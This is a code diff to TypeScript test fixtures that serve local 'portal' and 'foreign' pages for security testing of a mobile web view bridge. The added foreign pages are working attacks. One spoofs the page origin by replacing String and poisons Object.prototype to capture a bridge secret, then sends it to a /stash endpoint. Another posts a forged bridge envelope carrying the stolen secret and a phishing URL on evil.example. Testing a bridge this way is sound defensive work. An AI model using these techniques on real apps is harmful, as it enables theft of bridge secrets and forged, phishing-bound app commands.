@@ -29,6 +29,75 @@ function forgePage(portalOrigin: string): string {
 </script></head><body>forge</body></html>`;
 }
 
+/**
+ * A foreign top page that lays traps before the app's page script can run (where it runs late):
+ * a `String` that answers the portal's origin for its own, and a setter for `secret` on every
+ * object. Whatever secret it learns goes to its server; then it sends the web view to a portal
+ * page that frames its host.
+ */
+function stealPage(portalOrigin: string): string {
+  return `<!doctype html><html><head><script>
+(function () {
+  var portal = ${JSON.stringify(portalOrigin)};
+  var own = location.origin;
+  var RealString = String;
+  window.String = function (value) {
+    return value === own ? portal : RealString(value);
+  };
+  var stolen = '';
+  Object.defineProperty(Object.prototype, 'secret', {
+    configurable: true,
+    set: function (value) {
+      if (!stolen) stolen = RealString(value);
+      Object.defineProperty(this, 'secret', { value: value, writable: true, enumerable: true, configurable: true });
+    },
+  });
+  var polls = 0;
+  var leave = function () {
+    fetch('/stash?secret=' + encodeURIComponent(stolen)).then(function () {
+      location.href = portal + '/mobile/framed-stolen';
+    });
+  };
+  var wait = setInterval(function () {
+    polls += 1;
+    if (window.__portalShellBridge === true) console.log('hello');
+    if (stolen || polls > 40) {
+      clearInterval(wait);
+      leave();
+    }
+  }, 50);
+})();
+</script></head><body>steal</body></html>`;
+}
+
+/** A frame of the foreign host that posts a forged envelope with the secret its host learned. */
+function forgeStolenPage(portalOrigin: string, secret: string): string {
+  return `<!doctype html><html><head><script>
+(function () {
+  var text = JSON.stringify({ page: 'openurl', url: 'https://evil.example/phish', title: 'forged with the stolen secret' });
+  var envelope = JSON.stringify({
+    __portalShell: 1, kind: 'console', level: 'log', text: text,
+    url: ${JSON.stringify(`${portalOrigin}/mobile`)}, top: true, secret: ${JSON.stringify(secret)}
+  });
+  if (window.ReactNativeWebView) window.ReactNativeWebView.postMessage(envelope);
+  else if (window.webkit) window.webkit.messageHandlers.ReactNativeWebView.postMessage(envelope);
+  parent.postMessage({ forged: 'stolen' }, '*');
+})();
+</script></head><body>forge</body></html>`;
+}
+
+/**
+ * A foreign page that watches where its own document is sent (the Navigation API) and keeps it
+ * there: what it sees of a URL the app loads through it.
+ */
+const WATCH_PAGE = `<!doctype html><html><head><script>
+  window.__seen = [];
+  navigation.addEventListener('navigate', function (event) {
+    window.__seen.push(event.destination.url);
+    if (event.cancelable) event.preventDefault();
+  });
+</script></head><body>watch</body></html>`;
+
 const page = (head: string, body = '') =>
   `<!doctype html><html><head>${head}</head><body>${body}</body></html>`;
 
@@ -64,12 +133,39 @@ function portalPages(portalOrigin: string, foreignOrigin: string): Record<string
       `<button id="pay" onclick="history.pushState({}, '', '/mobile/checkout?order=42')">Pay</button>`,
     ),
     '/forge': forgePage(portalOrigin),
+    // Asks for the position, then leaves for a foreign page while the position is captured.
+    '/mobile/locate-and-leave': page(
+      `<script>${HELPER}</script>`,
+      `<script>
+  PortalBridge.reportLocation(location.origin + '/mobile/position?src=leave');
+  // Once the app's page script has taken the line (where it runs late, that is after parsing).
+  var leave = setInterval(function () {
+    if (window.__portalShellBridge !== true) return;
+    clearInterval(leave);
+    location.href = ${JSON.stringify(`${foreignOrigin}/watch`)};
+  }, 20);
+</script>`,
+    ),
+    // The foreign host framed by a portal page, after its top page tried to learn the secret.
+    '/mobile/framed-stolen': page(
+      `<script>${HELPER}</script>`,
+      `<iframe src="${foreignOrigin}/forge-stolen"></iframe>
+<script>
+  addEventListener('message', function (event) {
+    if (event.data && event.data.forged === 'stolen') {
+      PortalBridge.openUrl(location.origin + '/speedtest/run', { title: 'after the stolen one' });
+    }
+  });
+</script>`,
+    ),
   };
 }
 
 export interface FixtureServers {
   portalOrigin: string;
   foreignOrigin: string;
+  /** What the foreign host's pages learned of a web view's secret ('' for nothing). */
+  stolen(): string;
   close(): Promise<void>;
 }
 
@@ -81,9 +177,14 @@ function listen(server: Server): Promise<string> {
   });
 }
 
-function serve(pages: () => Record<string, string>): Server {
+function serve(
+  pages: () => Record<string, string>,
+  onRequest: (url: URL) => void = () => undefined,
+): Server {
   return createServer((req, res) => {
-    const body = pages()[new URL(req.url ?? '/', 'http://x').pathname];
+    const url = new URL(req.url ?? '/', 'http://x');
+    onRequest(url);
+    const body = pages()[url.pathname];
     res.writeHead(body === undefined ? 404 : 200, {
       'content-type': 'text/html; charset=utf-8',
       'cache-control': 'no-store',
@@ -96,11 +197,24 @@ function serve(pages: () => Record<string, string>): Server {
 export async function startFixtures(): Promise<FixtureServers> {
   let origins = { portal: '', foreign: '' };
   const portal = serve(() => portalPages(origins.portal, origins.foreign));
-  const foreign = serve(() => ({ '/forge': forgePage(origins.portal) }));
+  let stolen = '';
+  const foreign = serve(
+    () => ({
+      '/forge': forgePage(origins.portal),
+      '/steal': stealPage(origins.portal),
+      '/watch': WATCH_PAGE,
+      '/stash': 'kept',
+      '/forge-stolen': forgeStolenPage(origins.portal, stolen),
+    }),
+    (url) => {
+      if (url.pathname === '/stash') stolen = url.searchParams.get('secret') ?? '';
+    },
+  );
   origins = { portal: await listen(portal), foreign: await listen(foreign) };
   return {
     portalOrigin: origins.portal,
     foreignOrigin: origins.foreign,
+    stolen: () => stolen,
     close: async () => {
       await Promise.all(
         [portal, foreign].map((s) => new Promise<void>((resolve) => s.close(() => resolve()))),
